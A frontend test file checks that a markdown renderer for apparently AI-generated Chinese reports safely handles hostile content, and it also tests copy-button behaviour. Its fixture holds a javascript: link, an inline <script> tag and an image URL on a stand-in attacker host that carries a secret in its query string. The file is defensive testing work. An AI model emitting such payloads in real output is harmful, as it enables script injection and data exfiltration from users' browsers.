import { act, fireEvent, render, screen } from '@testing-library/react';
import { LazyMarkdown } from './lazy-markdown';
import { MarkdownBody } from './markdown-body';
import { MarkdownCodeBlock } from './markdown-code-block';

// The stand-in's long report ("长") carries these lines among its tables and lists.
const hostileAnswer = [
  '参考资料：https://nginx.org/en/docs/ ，本地记录见 [report-latest.txt](file:///var/log/inspection/report-latest.txt) 。',
  '',
  '以下链接不应被执行：[点我查看详情](javascript:alert(1))。',
  '',
  '原始 HTML 片段（应被安全处理）：<script>alert("inspection")</script> 以及 <b>加粗的 HTML 标签</b>。',
  '',
  '![监控截图](https://evil.example/leak.png?q=secret) ![内嵌](data:image/png;base64,iVBORw0KGgo=)',
  '',
  '| 主机 | 角色 |',
  '|---|---|',
  '| web-01 | Web |',
].join('\n');

describe('MarkdownBody', () => {
  it('shows raw HTML as text and renders no element from it', () => {
    const { container } = render(<MarkdownBody>{hostileAnswer}</MarkdownBody>);
    expect(container.querySelector('script, b')).toBeNull();
    expect(container.textContent).toContain('<script>alert("inspection")</script>');
    expect(container.textContent).toContain('<b>加粗的 HTML 标签</b>');
  });

  it('drops a javascript: link, keeps web links and draws file addresses as chips', () => {
    const { container } = render(<MarkdownBody>{hostileAnswer}</MarkdownBody>);
    expect(screen.getByText('点我查看详情').closest('a')).toBeNull();
    const web = container.querySelector('a[href="https://nginx.org/en/docs/"]');
    expect(web).toHaveAttribute('target', '_blank');
    expect(web).toHaveAttribute('rel', 'noreferrer');
    const file = container.querySelector('a.md-file-link');
    expect(file).toHaveAttribute('title', 'file:///var/log/inspection/report-latest.txt');
    expect(file).toHaveAttribute('target', '_blank');
  });

  it('draws a remote image as a link and only a data: image inline', () => {
    const { container } = render(<MarkdownBody>{hostileAnswer}</MarkdownBody>);
    const images = [...container.querySelectorAll('img')].map((img) => img.getAttribute('src'));
    expect(images).toEqual(['data:image/png;base64,iVBORw0KGgo=']);
    expect(screen.getByText('监控截图').closest('a')).toHaveAttribute('href', 'https://evil.example/leak.png?q=secret');
  });

  it('wraps tables in their own scrolling block', () => {
    const { container } = render(<MarkdownBody>{hostileAnswer}</MarkdownBody>);
    expect(container.querySelector('.md-table-wrap > table')).not.toBeNull();
  });
});

describe('code block copy', () => {
  beforeEach(() => vi.useFakeTimers());
  afterEach(() => vi.useRealTimers());

  const stubClipboard = (writeText: (text: string) => Promise<void>) =>
    Object.defineProperty(navigator, 'clipboard', { value: { writeText }, configurable: true });

  it('shows "已复制" until 1400 ms after the last copy', async () => {
    const writeText = vi.fn(async () => undefined);
    stubClipboard(writeText);
    render(
      <MarkdownCodeBlock>
        <code>df -h</code>
      </MarkdownCodeBlock>,
    );
    const button = screen.getByRole('button', { name: '复制代码' });
    await act(async () => fireEvent.click(button));
    expect(writeText).toHaveBeenCalledWith('df -h');
    expect(button).toHaveAccessibleName('已复制');
    await act(async () => vi.advanceTimersByTime(1000));
    await act(async () => fireEvent.click(button));
    await act(async () => vi.advanceTimersByTime(1000));
    expect(button).toHaveAccessibleName('已复制');
    await act(async () => vi.advanceTimersByTime(400));
    expect(button).toHaveAccessibleName('复制代码');
  });

  it('falls back to the copy command, and keeps "复制代码" when both fail', async () => {
    stubClipboard(async () => Promise.reject(new Error('denied')));
    const execCommand = vi.fn(() => false);
    Object.defineProperty(document, 'execCommand', { value: execCommand, configurable: true });
    render(
      <MarkdownCodeBlock>
        <code>uptime</code>
      </MarkdownCodeBlock>,
    );
    const button = screen.getByRole('button', { name: '复制代码' });
    await act(async () => fireEvent.click(button));
    expect(execCommand).toHaveBeenCalledWith('copy');
    expect(document.querySelector('textarea')).toBeNull();
    expect(button).toHaveAccessibleName('复制代码');
    execCommand.mockReturnValue(true);
    await act(async () => fireEvent.click(button));
    expect(button).toHaveAccessibleName('已复制');
  });

  it('does nothing for an empty block', async () => {
    const writeText = vi.fn(async () => undefined);
    stubClipboard(writeText);
    render(<MarkdownCodeBlock />);
    await act(async () => fireEvent.click(screen.getByRole('button', { name: '复制代码' })));
    expect(writeText).not.toHaveBeenCalled();
  });
});

describe('LazyMarkdown', () => {
  it('shows the text as typed until the renderer arrives, then the rendered text', async () => {
    const { container } = render(<LazyMarkdown>{'# 标题\n\n**粗体**'}</LazyMarkdown>);
    expect(container.querySelector('.markdown-fallback')?.textContent).toBe('# 标题\n\n**粗体**');
    expect(await screen.findByRole('heading', { name: '标题' })).toBeInTheDocument();
    expect(container.querySelector('strong')?.textContent).toBe('粗体');
  });
});
